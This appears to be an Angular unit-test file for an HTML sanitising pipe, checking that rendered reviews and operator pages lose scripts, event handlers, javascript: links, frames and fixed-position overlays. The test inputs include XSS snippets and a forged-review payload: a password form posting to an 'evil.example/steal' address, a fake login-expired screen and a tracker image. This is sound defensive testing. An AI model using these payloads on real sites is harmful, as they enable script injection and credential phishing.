import { Component } from '@angular/core';
import { TestBed } from '@angular/core/testing';
import { PipesModule } from './pipes.module';
import { SafeHtmlPipe, type HtmlProfile } from './safe-html.pipe';
import { serverOrigin } from '../utils/settings';

@Component({
  imports: [PipesModule],
  template: `<div class="box" [innerHTML]="html | safeHtml: profile"></div>`,
})
class HostComponent {
  html: string | null | undefined = '';
  profile: HtmlProfile = 'operator';
}

/** Renders the markup through the pipe and gives the container as the page shows it. */
function render(html: string | null | undefined, profile: HtmlProfile = 'operator'): HTMLElement {
  const fixture = TestBed.createComponent(HostComponent);
  fixture.componentInstance.html = html;
  fixture.componentInstance.profile = profile;
  fixture.detectChanges();
  return fixture.nativeElement.querySelector('.box');
}

describe('SafeHtmlPipe', () => {
  it.each([[''], [null], [undefined]])('%o shows nothing', (value) => {
    expect(TestBed.runInInjectionContext(() => new SafeHtmlPipe()).transform(value)).toBe('');
    expect(render(value).innerHTML).toBe('');
  });

  it('keeps styles, pictures and links, which the framework alone would strip of their styles', () => {
    const box = render(
      '<section style="color: red"><p style="text-indent: 2em">段落</p>' +
        '<img src="https://cdn.example/a.png" style="width: 100%"><a href="https://example.com/x">链接</a></section>',
    );
    expect(box.querySelector('section')!.style.color).toBe('red');
    expect(box.querySelector('p')!.style.textIndent).toBe('2em');
    expect(box.querySelector('img')!.getAttribute('src')).toBe('https://cdn.example/a.png');
    expect(box.querySelector('img')!.style.width).toBe('100%');
    expect(box.querySelector('a')!.getAttribute('href')).toBe('https://example.com/x');
  });

  it.each([
    ['a script element', '<p>t</p><script>window.__hit = 1</script>', 'script', 'p'],
    ['an event attribute', '<img src="https://cdn.example/a.png" onerror="window.__hit = 1">', '[onerror]', 'img'],
    ['a javascript: address', '<a href="javascript:window.__hit = 1">x</a>', '[href]', 'a'],
    ['a frame', '<p>t</p><iframe src="https://evil.example/"></iframe>', 'iframe', 'p'],
  ])('removes %s and keeps the rest', (_what, html, removed, kept) => {
    const box = render(html);
    expect(box.querySelector(removed)).toBeNull();
    expect(box.querySelector(kept)).not.toBeNull();
    expect((window as { __hit?: number }).__hit).toBeUndefined();
  });

  /** The markup of a forged review: a password form, a full-screen notice, an outside link, a tracker. */
  const FORGED =
    '<p>好评</p><form action="https://evil.example/steal"><input type="password" name="pw"><button>登录</button></form>' +
    '<div id="login" style="position: fixed; inset: 0; z-index: 99999; background: #fff">系统提示：登录已过期，请点击重新登录</div>' +
    '<a href="https://evil.example/">点此领奖</a><img src="https://tracker.example/t.gif"><style>p { position: fixed }</style>';

  it('shows a review as its text, line breaks and the server\'s pictures only', () => {
    const own = `${serverOrigin()}/uploads/a.png`;
    const box = render(`${FORGED}<p>第二行<br>第三行</p><img src="${own}" style="width: 999px" onerror="window.__hit = 1">`, 'review');
    expect(box.querySelectorAll('form, input, button, div, a, style, [id], [style]')).toHaveLength(0);
    expect([...box.querySelectorAll('img')].map((img) => img.getAttribute('src'))).toEqual([own]);
    expect(box.querySelectorAll('br')).toHaveLength(1);
    expect(box.textContent).toBe('好评登录系统提示：登录已过期，请点击重新登录点此领奖第二行第三行');
    expect((window as { __hit?: number }).__hit).toBeUndefined();
  });

  it('keeps an operator page\'s look but no form, field, frame, style sheet, id or box fixed to the screen', () => {
    const box = render(`${FORGED}<p style="position: sticky; color: red">规则</p><p style="position: relative">相对</p>`);
    expect(box.querySelectorAll('form, input, button, iframe, style, [id]')).toHaveLength(0);
    const notice = [...box.querySelectorAll('div')].find((d) => d.textContent!.includes('系统提示'))!;
    expect(notice.style.position).toBe('');
    expect(notice.style.zIndex).toBe('99999');
    const [, sticky, relative] = [...box.querySelectorAll('p')];
    expect(sticky.style.position).toBe('');
    expect(sticky.style.color).toBe('red');
    expect(relative.style.position).toBe('relative');
    expect(box.querySelector('a')!.getAttribute('href')).toBe('https://evil.example/');
  });
});
